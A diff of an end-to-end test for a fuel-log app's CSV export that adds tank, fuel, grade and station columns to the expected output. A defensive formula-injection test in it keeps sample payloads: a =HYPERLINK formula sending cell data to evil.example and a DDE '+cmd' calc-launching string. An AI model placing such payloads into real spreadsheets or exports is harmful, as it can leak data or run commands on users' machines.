@@ -103,9 +103,9 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
     expect(await kopia.infoMessage().innerText()).toBe(wstawWartosci(text('csv_zapisano'), { n: 2, name: one.name }, lang));
     await kopia.closeInfo();
     expect(one.text.split('\r\n')).toEqual([
-      'vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency,missed,note',
-      'Fiat,2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,',
-      'Fiat,2024-01-20,10500,36,,,1,1,7.2,km,l,PLN,0,',
+      'vehicle,date,odometer,amount,price_per_unit,total_cost,full,reserve,consumption,distance_unit,volume_unit,currency,missed,note,tank,fuel,grade,station',
+      'Fiat,2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,,1,benzyna,,',
+      'Fiat,2024-01-20,10500,36,,,1,1,7.2,km,l,PLN,0,,1,benzyna,,',
       '',
     ]);
     await kopia.scope('wszystkie').check();
@@ -234,7 +234,7 @@ describe.each<Language>(['en', 'pl'])('CSV in %s', (lang) => {
       tankowania: [{ data: '2024-01-05', przebieg: 10000, ilosc: 40, cena: 6.5, f: 1, r: 0, notatka: '@SUM(1+1)' }],
     }, undefined, [[1, '2024-01-15', '', 'serwis', 10, "+cmd|' /C calc'!A0"]]);
     const [refuellings, costs] = await kopia.downloads('eksport', 2);
-    expect(refuellings.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,'@SUM(1+1)`);
+    expect(refuellings.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-05,10000,40,6.5,260,1,0,,km,l,PLN,0,'@SUM(1+1),1,benzyna,,`);
     expect(costs.text.split('\r\n')[1]).toBe(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""Click"")",2024-01-15,,${text('kategoria_serwis')},10,PLN,'+cmd|' /C calc'!A0`);
     await context?.close();
 
